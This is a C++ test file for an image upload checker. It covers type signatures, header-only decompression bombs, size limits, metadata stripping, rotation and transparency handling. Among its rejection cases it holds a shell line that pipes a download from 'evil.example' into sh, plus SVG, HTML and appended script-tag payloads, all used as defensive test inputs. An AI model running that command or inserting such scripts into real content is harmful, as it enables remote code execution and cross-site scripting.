/*
 * Tests prepare_picture, which turns uploaded bytes into a kept picture and a thumbnail or refuses
 * them with a status and a message. The helpers build the input in memory: real pictures from a
 * red and blue pattern, and handmade headers that claim sizes or features with little or no image
 * data behind them. Refusals are checked by status and part of the message. Accepted pictures are
 * mostly decoded again, so that size, colour and orientation are judged from the bytes written and
 * not just from the reported fields.
 */
#include <gtest/gtest.h>

#include <turbojpeg.h>
#include <webp/encode.h>

#include <cstring>

#include "uploads/image_check.hpp"
#include "uploads/image_decode.hpp"
#include "uploads/image_encode.hpp"

namespace tavelo::uploads {
namespace {

// Reading back what the check wrote: no larger than the kept picture's limit.
const decode_limits read_back_limits{.max_side = 4096, .max_pixels = 16'000'000, .max_held_bytes = 64'000'000};

// Left half red, right half blue: orientation and colour survive a round trip recognisably.
pixels two_halves(int width, int height, int channels = 3) {
  pixels p = pixels::blank(width, height, channels);
  for (int y = 0; y < height; ++y) {
    for (int x = 0; x < width; ++x) {
      std::uint8_t* px = p.at(x, y);
      // With an odd width the middle column is blue: at width 5 the columns 0 and 1 are red and 2
      // to 4 are blue.
      const bool left = x < width / 2;
      px[0] = left ? 220 : 20;
      px[1] = 30;
      px[2] = left ? 20 : 220;
      // Alpha is written only when there is a fourth channel; with three, px[3] would already
      // belong to the next pixel.
      if (channels == 4) px[3] = 255;
    }
  }
  return p;
}

std::string jpeg_of(const pixels& p) { return encode_jpeg(p, 90).value(); }
std::string png_of(const pixels& p) { return encode_png(p).value(); }

// Metadata segments a camera or editor leaves in a JPEG, placed right after the start marker.
std::string with_segments_after_soi(const std::string& jpeg, const std::string& segments) {
  // The start marker takes two bytes, so offset 2 is the first place where a segment can stand.
  return jpeg.substr(0, 2) + segments + jpeg.substr(2);
}

std::string segment(unsigned char marker, const std::string& payload) {
  // The length field counts its own two bytes but not the marker: a payload of 10 bytes is written
  // as 12. It has 16 bits, so a payload may have at most 65,533 bytes.
  const std::size_t length = payload.size() + 2;
  return std::string{'\xFF', static_cast<char>(marker), static_cast<char>(length >> 8),
                     static_cast<char>(length & 0xFF)} +
         payload;
}

// EXIF with an orientation and, after the directory, text standing in for a GPS position.
std::string exif_app1(std::uint16_t orientation, const std::string& trailing_text) {
  // The explicit lengths keep the zero bytes, at which a plain literal would end. The orientation
  // goes in as one byte, low byte first. The seven zeros after it fill the rest of its four-byte
  // value and the four-byte offset saying that no further directory follows.
  std::string tiff = std::string("II*\0\x08\0\0\0", 8) + std::string("\x01\0\x12\x01\x03\0\x01\0\0\0", 10) +
                     static_cast<char>(orientation) + std::string(7, '\0') + trailing_text;
  return segment(0xE1, std::string("Exif\0\0", 6) + tiff);
}

// The CRC-32 that PNG uses, computed bit by bit without a table: it starts from all ones and is
// inverted at the end.
std::uint32_t crc32(std::string_view bytes) {
  std::uint32_t crc = 0xFFFFFFFFu;
  for (unsigned char b : bytes) {
    crc ^= b;
    // Subtracting the low bit from zero gives a mask of all ones or all zeros, so the polynomial
    // is mixed in only when the bit shifted out was 1.
    for (int k = 0; k < 8; ++k) crc = (crc >> 1) ^ (0xEDB88320u & (0u - (crc & 1u)));
  }
  return ~crc;
}

// PNG stores its numbers with the highest byte first: 256 becomes the bytes 0, 0, 1, 0.
std::string be32(std::uint32_t v) {
  return {static_cast<char>(v >> 24), static_cast<char>(v >> 16), static_cast<char>(v >> 8), static_cast<char>(v)};
}

// A PNG chunk with its length and checksum.
std::string png_chunk(const std::string& type, const std::string& data) {
  // The checksum covers type and data but not the length. It has to be right, or a decoder could
  // refuse the chunk for its checksum before reaching what the test is about.
  return be32(static_cast<std::uint32_t>(data.size())) + type + data + be32(crc32(type + data));
}

// A PNG whose header claims the given size, with a token of image data: what a decompression
// bomb looks like before anything is inflated.
std::string png_claiming(std::uint32_t width, std::uint32_t height) {
  // Two sizes of four bytes and five more bytes make up the 13 bytes of a PNG header.
  std::string ihdr = be32(width) + be32(height) + std::string("\x08\x02\0\0\0", 5);
  return std::string("\x89PNG\r\n\x1A\n", 8) + png_chunk("IHDR", ihdr) + png_chunk("IDAT", "x") + png_chunk("IEND", "");
}

std::string progressive_jpeg_of(const pixels& p) {
  tjhandle handle = tjInitCompress();
  unsigned char* out = nullptr;
  unsigned long size = 0;
  // A row pitch of 0 means rows without padding, and TJPF_RGB reads three bytes a pixel, so p must
  // have three channels. With out still null the library allocates the buffer itself.
  EXPECT_EQ(tjCompress2(handle, p.data.data(), p.width, 0, p.height, TJPF_RGB, &out, &size, TJSAMP_420, 90,
                        TJFLAG_PROGRESSIVE),
            0);
  // The bytes are copied before tjFree releases the library's buffer.
  std::string bytes(reinterpret_cast<const char*>(out), size);
  tjFree(out);
  tjDestroy(handle);
  return bytes;
}

// A JPEG whose frame header is rewritten to claim the given size.
std::string jpeg_claiming(std::uint16_t width, std::uint16_t height, bool progressive = false) {
  std::string jpeg = progressive ? progressive_jpeg_of(two_halves(16, 16)) : jpeg_of(two_halves(16, 16));
  // The frame header has a different marker in a progressive JPEG (C2) than in a baseline one
  // (C0), so the search must match the encoder chosen above.
  const auto sof = jpeg.find(progressive ? "\xFF\xC2" : "\xFF\xC0");
  EXPECT_NE(sof, std::string::npos);
  // Marker, segment length and sample precision take five bytes, and then the height comes before
  // the width, each with its high byte first. The image data stays that of the 16 by 16 picture.
  jpeg[sof + 5] = static_cast<char>(height >> 8);
  jpeg[sof + 6] = static_cast<char>(height & 0xFF);
  jpeg[sof + 7] = static_cast<char>(width >> 8);
  jpeg[sof + 8] = static_cast<char>(width & 0xFF);
  return jpeg;
}

std::string webp_of(const pixels& p) {
  std::uint8_t* out = nullptr;
  // The row stride is three bytes a pixel, so p must have three channels.
  std::size_t size = WebPEncodeRGB(p.data.data(), p.width, p.height, p.width * 3, 90, &out);
  std::string bytes(reinterpret_cast<const char*>(out), size);
  WebPFree(out);
  return bytes;
}

// The extended header with the animation flag set: what an animated WebP begins with.
std::string animated_webp() {
  std::string vp8x = std::string("\x02\0\0\0", 4) + std::string("\x0F\0\0\x0F\0\0", 6);
  std::string body = "WEBP" + std::string("VP8X") + std::string("\x0A\0\0\0", 4) + vp8x;
  // The RIFF size, low byte first, counts what follows it: WEBP, the chunk's name and length, and
  // its 10 bytes of data make 22.
  const auto size = static_cast<std::uint32_t>(body.size());
  return "RIFF" +
         std::string{static_cast<char>(size), static_cast<char>(size >> 8), static_cast<char>(size >> 16),
                     static_cast<char>(size >> 24)} +
         body;
}

TEST(ImageCheck, RefusesWhatIsNotThePictureItClaimsToBe) {
  const std::string real_png = png_of(two_halves(8, 8));
  const std::string real_jpeg = jpeg_of(two_halves(8, 8));
  struct kase {
    const char* what;
    image_type declared;
    std::string bytes;
    status want;
    const char* message_part;
  };
  // Two kinds of refusal are told apart: bytes that do not carry the declared type's signature are
  // an unsupported media type, while a right signature with broken content is a bad request. The
  // animated WebP has the right signature and is still unsupported.
  const kase cases[] = {
      {"a shell script", image_type::png, "#!/bin/sh\ncurl evil.example | sh\n", status::unsupported_media_type,
       "not a PNG image"},
      {"an SVG with script", image_type::png, "<svg xmlns='http://www.w3.org/2000/svg'><script>alert(1)</script></svg>",
       status::unsupported_media_type, "not a PNG image"},
      {"an HTML page", image_type::jpeg, "<!doctype html><script>alert(1)</script>", status::unsupported_media_type,
       "not a JPEG image"},
      {"a GIF", image_type::png, "GIF89a\x01\0\x01\0\0\0\0;", status::unsupported_media_type, "not a PNG image"},
      {"nothing", image_type::webp, "", status::unsupported_media_type, "not a WebP image"},
      {"a JPEG declared as PNG", image_type::png, real_jpeg, status::unsupported_media_type,
       "is a JPEG image, not the PNG"},
      {"a PNG declared as WebP", image_type::webp, real_png, status::unsupported_media_type,
       "is a PNG image, not the WebP"},
      {"a PNG signature before junk", image_type::png, real_png.substr(0, 8) + std::string(64, 'x'),
       status::bad_request, "damaged"},
      {"half a PNG", image_type::png, real_png.substr(0, real_png.size() / 2), status::bad_request, "damaged"},
      {"a JPEG cut inside its header", image_type::jpeg, real_jpeg.substr(0, 40), status::bad_request, "damaged"},
      {"a WebP container with junk", image_type::webp, std::string("RIFF\x10\0\0\0WEBPVP8 junkjunk", 24),
       status::bad_request, "damaged"},
      {"an animated WebP", image_type::webp, animated_webp(), status::unsupported_media_type, "Animated"},
  };
  for (const auto& c : cases) {
    auto prepared = prepare_picture(c.declared, c.bytes);
    // Reading error() needs a refusal, so an accepted picture must stop the test here.
    ASSERT_FALSE(prepared.has_value()) << c.what;
    EXPECT_EQ(prepared.error().code, c.want) << c.what << ": " << prepared.error().message;
    EXPECT_NE(prepared.error().message.find(c.message_part), std::string::npos)
        << c.what << ": " << prepared.error().message;
  }
}

// The extended header of a still WebP claiming the given canvas, with nothing after it.
std::string webp_claiming(std::uint32_t width, std::uint32_t height) {
  // WebP stores canvas sizes in three bytes, lowest first.
  auto u24 = [](std::uint32_t v) {
    return std::string{static_cast<char>(v), static_cast<char>(v >> 8), static_cast<char>(v >> 16)};
  };
  // The format stores each side less one, so 7,000 is written as 6,999. Both sides must be at
  // least 1, as 0 would wrap round to the largest value.
  std::string vp8x = std::string("\0\0\0\0", 4) + u24(width - 1) + u24(height - 1);
  std::string body = "WEBP" + std::string("VP8X") + std::string("\x0A\0\0\0", 4) + vp8x;
  const auto size = static_cast<std::uint32_t>(body.size());
  return "RIFF" +
         std::string{static_cast<char>(size), static_cast<char>(size >> 8), static_cast<char>(size >> 16),
                     static_cast<char>(size >> 24)} +
         body;
}

TEST(ImageCheck, RefusesHugePicturesFromTheHeaderAlone) {
  struct kase {
    image_type type;
    std::string bytes;
  };
  // Side and area are limited separately. A picture of 12,001 by 10 has just 120,010 pixels, so
  // its side refuses it; 8,000 is a side accepted elsewhere in these tests, so 8,000 by 8,000 is
  // refused for its area.
  const kase cases[] = {
      {image_type::png, png_claiming(100'000, 100'000)},
      {image_type::png, png_claiming(12'001, 10)},    // one side too long
      {image_type::png, png_claiming(8'000, 8'000)},  // 64 megapixels
      {image_type::jpeg, jpeg_claiming(65'000, 65'000)},
      {image_type::jpeg, jpeg_claiming(9'000, 9'000)},
  };
  for (const auto& c : cases) {
    auto prepared = prepare_picture(c.type, c.bytes);
    ASSERT_FALSE(prepared.has_value());
    EXPECT_EQ(prepared.error().code, status::bad_request);
    // These files hold almost no image data, so a complaint about damage instead of size would
    // mean that decoding had been tried first.
    EXPECT_NE(prepared.error().message.find("pixels a side"), std::string::npos) << prepared.error().message;
  }
}

// Decoders that must hold the whole picture at full size have a lower limit, stated in the refusal.
// Sequential JPEGs are decoded shrunk a band at a time, so the same size is read from one.
TEST(ImageCheck, RefusesPicturesTooLargeToHoldWhole) {
  struct kase {
    image_type type;
    std::string bytes;
    const char* message_part;
  };
  // 7,000 by 7,000 is 49 megapixels, less than the 64 refused for any type above, so the lower
  // limit must be at work. 4,001 by 4,000 is 16,004,000 pixels, just past the edge.
  const kase cases[] = {
      {image_type::png, png_claiming(7'000, 7'000), "PNG pictures are accepted up to 16 megapixels"},
      {image_type::png, png_claiming(4'001, 4'000), "16 megapixels"},
      {image_type::webp, webp_claiming(7'000, 7'000), "WebP pictures are accepted up to 16 megapixels"},
      // Two bytes a coefficient and 1.5 samples a pixel at 4:2:0: 64 MB holds 21.3 megapixels.
      {image_type::jpeg, jpeg_claiming(7'000, 7'000, true), "progressive JPEGs like this one are accepted up to 21.3"},
  };
  for (const auto& c : cases) {
    auto prepared = prepare_picture(c.type, c.bytes);
    ASSERT_FALSE(prepared.has_value()) << c.message_part;
    EXPECT_EQ(prepared.error().code, status::bad_request);
    EXPECT_NE(prepared.error().message.find(c.message_part), std::string::npos) << prepared.error().message;
  }
  // A small progressive JPEG has to pass, which shows that the refusal above is about size and not
  // about the way of coding.
  auto progressive = prepare_picture(image_type::jpeg, progressive_jpeg_of(two_halves(400, 300)));
  ASSERT_TRUE(progressive.has_value()) << progressive.error().message;
  EXPECT_EQ(progressive->kept.width, 400);
}

// Walks the segments from just after the two-byte start marker, and stops when the bytes no longer
// begin a segment or too few are left for a marker and a length.
bool has_jpeg_segment(const std::string& jpeg, unsigned char marker) {
  std::size_t at = 2;
  while (at + 4 <= jpeg.size() && static_cast<unsigned char>(jpeg[at]) == 0xFF) {
    const auto m = static_cast<unsigned char>(jpeg[at + 1]);
    if (m == marker) return true;
    // Compressed image data follows the start of scan and has no segment lengths to step by, so
    // the walk ends here.
    if (m == 0xDA) return false;
    // The stored length includes its own two bytes, so only the marker's two are added: a segment
    // at 2 with length 16 leads on to 20.
    at += 2 + (static_cast<unsigned char>(jpeg[at + 2]) << 8 | static_cast<unsigned char>(jpeg[at + 3]));
  }
  return false;
}

TEST(ImageCheck, KeepsOnlyThePicture) {
  const std::string gps = "GPS 51.50072N 0.12462W";
  const std::string appended = "<script>alert('appended')</script>";
  const std::string jpeg =
      with_segments_after_soi(jpeg_of(two_halves(64, 48)), exif_app1(1, gps) + segment(0xFE, "comment: " + gps)) +
      appended;
  const std::string png_with_text = [&] {
    std::string png = png_of(two_halves(64, 48));
    // The search finds the chunk's type, but a chunk begins with its four-byte length, so the cut
    // goes four bytes earlier. Cutting at the type would part the length from its chunk.
    const auto idat = png.find("IDAT") - 4;
    return png.substr(0, idat) + png_chunk("tEXt", std::string("Comment\0", 8) + gps) + png.substr(idat) + appended;
  }();
  struct kase {
    image_type type;
    std::string bytes;
  };
  for (const auto& c : {kase{image_type::jpeg, jpeg}, kase{image_type::png, png_with_text},
                        kase{image_type::webp, webp_of(two_halves(64, 48)) + appended}}) {
    // Makes sure that the input really carries the text whose absence is checked below.
    ASSERT_NE(c.bytes.find("script"), std::string::npos);
    auto prepared = prepare_picture(c.type, c.bytes);
    ASSERT_TRUE(prepared.has_value()) << prepared.error().message;
    for (const auto* picture : {&prepared->kept, &prepared->thumbnail}) {
      EXPECT_EQ(picture->media_type, "image/jpeg") << "opaque pictures are kept as JPEG";
      EXPECT_EQ(picture->bytes.find("GPS"), std::string::npos);
      EXPECT_EQ(picture->bytes.find("Exif"), std::string::npos);
      EXPECT_EQ(picture->bytes.find("script"), std::string::npos);
      EXPECT_FALSE(has_jpeg_segment(picture->bytes, 0xE1)) << "no APP1 (EXIF or XMP)";
      EXPECT_FALSE(has_jpeg_segment(picture->bytes, 0xFE)) << "no comment";
      EXPECT_FALSE(has_jpeg_segment(picture->bytes, 0xE2)) << "no ICC profile";
    }
    auto decoded = decode_image(image_type::jpeg, prepared->kept.bytes, read_back_limits);
    ASSERT_TRUE(decoded.has_value());
    EXPECT_EQ(decoded->width, 64);
    EXPECT_EQ(decoded->height, 48);
    // The samples lie 24 pixels to either side of the colour edge at 32, out of reach of JPEG
    // blur. The bound of 150 leaves room for loss between the painted values 20 and 220.
    EXPECT_GT(decoded->at(8, 24)[0], 150) << "left stays red";
    EXPECT_GT(decoded->at(56, 24)[2], 150) << "right stays blue";
  }
}

TEST(ImageCheck, ShrinksLargePicturesAndMakesSquareThumbnails) {
  struct kase {
    image_type type;
    int width, height;
    int kept_width, kept_height;
    int thumbnail_side;
  };
  // The longer side shrinks to 2048 and the other follows in proportion: 1000 * 2048 / 3000 is
  // 682.67, rounded to 683. The thumbnail's side is the shorter side of the picture, but at most
  // 256: 300 by 200 gives 200.
  const kase cases[] = {
      {image_type::png, 3000, 1000, 2048, 683, 256},
      {image_type::jpeg, 1000, 3000, 683, 2048, 256},
      {image_type::jpeg, 4096, 1024, 2048, 512, 256},  // decoded at half size straight away
      {image_type::webp, 300, 200, 300, 200, 200},
      {image_type::webp, 3000, 1000, 2048, 683, 256},  // shrunk by the decoder to what is kept
      {image_type::png, 90, 120, 90, 120, 90},         // small pictures are never enlarged
  };
  for (const auto& c : cases) {
    const pixels source = two_halves(c.width, c.height);
    const std::string bytes = c.type == image_type::png    ? png_of(source)
                              : c.type == image_type::jpeg ? jpeg_of(source)
                                                           : webp_of(source);
    auto prepared = prepare_picture(c.type, bytes);
    ASSERT_TRUE(prepared.has_value()) << prepared.error().message;
    EXPECT_EQ(prepared->kept.width, c.kept_width) << c.width << "x" << c.height;
    EXPECT_EQ(prepared->kept.height, c.kept_height) << c.width << "x" << c.height;
    EXPECT_EQ(prepared->thumbnail.width, c.thumbnail_side);
    EXPECT_EQ(prepared->thumbnail.height, c.thumbnail_side);
    // The thumbnail is decoded as well, so that the reported size is held against the real bytes.
    auto thumbnail = decode_image(image_type::jpeg, prepared->thumbnail.bytes, read_back_limits);
    ASSERT_TRUE(thumbnail.has_value());
    EXPECT_EQ(thumbnail->width, c.thumbnail_side);
    EXPECT_EQ(thumbnail->height, c.thumbnail_side);
  }
}

TEST(ImageCheck, TurnsCameraPhotosUpright) {
  // Stored sideways: red on the left. Orientation 6 asks for a quarter turn clockwise, after which
  // red is on top; 8 asks for a quarter turn the other way, after which red is at the bottom.
  const std::string stored = jpeg_of(two_halves(80, 40));
  // Both turns make 40 by 80 out of 80 by 40, so the size alone cannot tell them apart; the colour
  // at the top can.
  for (auto [orientation, red_on_top] : {std::pair{6, true}, std::pair{8, false}}) {
    auto prepared = prepare_picture(image_type::jpeg, with_segments_after_soi(stored, exif_app1(orientation, "")));
    ASSERT_TRUE(prepared.has_value()) << prepared.error().message;
    // The sizes must hold before a pixel is read, since the position sampled below lies inside the
    // upper half only if the picture is 80 high.
    ASSERT_EQ(prepared->kept.width, 40);
    ASSERT_EQ(prepared->kept.height, 80);
    auto shown = decode_image(image_type::jpeg, prepared->kept.bytes, read_back_limits).value();
    const std::uint8_t* top = shown.at(20, 10);
    EXPECT_EQ(top[0] > top[2], red_on_top) << "orientation " << orientation;
  }
}

TEST(ImageCheck, KeepsTransparencyOnlyWhereThereIsSome) {
  pixels see_through = two_halves(40, 40, 4);
  // One clear column, 40 of 1,600 pixels, is enough to need PNG. The second picture also has an
  // alpha channel, but with 255 throughout, so the values must decide and not the channel's
  // presence.
  for (int y = 0; y < 40; ++y) see_through.at(0, y)[3] = 0;
  pixels opaque_with_alpha = two_halves(40, 40, 4);
  struct kase {
    const pixels* source;
    std::string_view want;
  };
  for (const auto& c : {kase{&see_through, "image/png"}, kase{&opaque_with_alpha, "image/jpeg"}}) {
    auto prepared = prepare_picture(image_type::png, png_of(*c.source));
    ASSERT_TRUE(prepared.has_value()) << prepared.error().message;
    EXPECT_EQ(prepared->kept.media_type, c.want);
    EXPECT_EQ(prepared->kept.extension, c.want == "image/png" ? "png" : "jpg");
  }
}

// A see-through picture shrunk to a quarter: no colour may bleed out of the invisible part.
TEST(ImageCheck, ShrinkingLendsNoColourFromInvisiblePixels) {
  // 8,000 by 400 is 3.2 megapixels, within the limit for pictures held whole, yet wide enough to
  // be shrunk to 2048.
  constexpr int width = 8000, height = 400;
  pixels source = pixels::blank(width, height, 4);
  for (int y = 0; y < height; ++y) {
    for (int x = 0; x < width; ++x) {
      std::uint8_t* px = source.at(x, y);
      // The edge falls inside a pixel of the shrunk picture, which mixes both sides.
      const bool invisible = x <= width / 3;
      px[0] = invisible ? 0 : 255;
      px[1] = invisible ? 255 : 0;  // green nobody can see
      px[2] = 0;
      px[3] = invisible ? 0 : 255;
    }
  }
  auto webp = [&](bool lossless) {
    std::uint8_t* out = nullptr;
    // Four bytes a pixel, as the alpha channel is encoded too.
    const int stride = width * 4;
    const std::size_t size = lossless ? WebPEncodeLosslessRGBA(source.data.data(), width, height, stride, &out)
                                      : WebPEncodeRGBA(source.data.data(), width, height, stride, 90, &out);
    std::string bytes(reinterpret_cast<const char*>(out), size);
    WebPFree(out);
    return bytes;
  };
  struct kase {
    const char* what;
    image_type type;
    std::string bytes;
  };
  for (const auto& c : {kase{"PNG", image_type::png, png_of(source)}, kase{"lossy WebP", image_type::webp, webp(false)},
                        kase{"lossless WebP", image_type::webp, webp(true)}}) {
    auto prepared = prepare_picture(c.type, c.bytes);
    ASSERT_TRUE(prepared.has_value()) << c.what << ": " << prepared.error().message;
    // A kept JPEG would have lost the transparency, and the bytes are decoded as PNG below.
    ASSERT_EQ(prepared->kept.media_type, "image/png") << c.what;
    ASSERT_EQ(prepared->kept.width, 2048) << c.what;
    auto kept = decode_image(image_type::png, prepared->kept.bytes, read_back_limits).value();
    // Each kept pixel covers about 3.9 source columns. The 2,667 invisible ones end at 2,667 /
    // 3.906, or about 682.8, so pixel 682 mixes both sides and the range around it takes in the
    // edge.
    for (int x = 660; x < 700; ++x) {
      const std::uint8_t* px = kept.at(x, kept.height / 2);
      // The colour of a fully transparent pixel is never seen, so it may be anything.
      if (px[3] == 0) continue;
      // Averaging colours without weighing them by alpha would make the mixed pixel about one
      // quarter red and three quarters green, near 63 and 192, and fail both bounds. Weighed by
      // alpha it stays red.
      EXPECT_GT(px[0], 150) << c.what << " at " << x;
      EXPECT_LT(px[1], 40) << c.what << " at " << x;
    }
  }
}

}  // namespace
}  // namespace tavelo::uploads
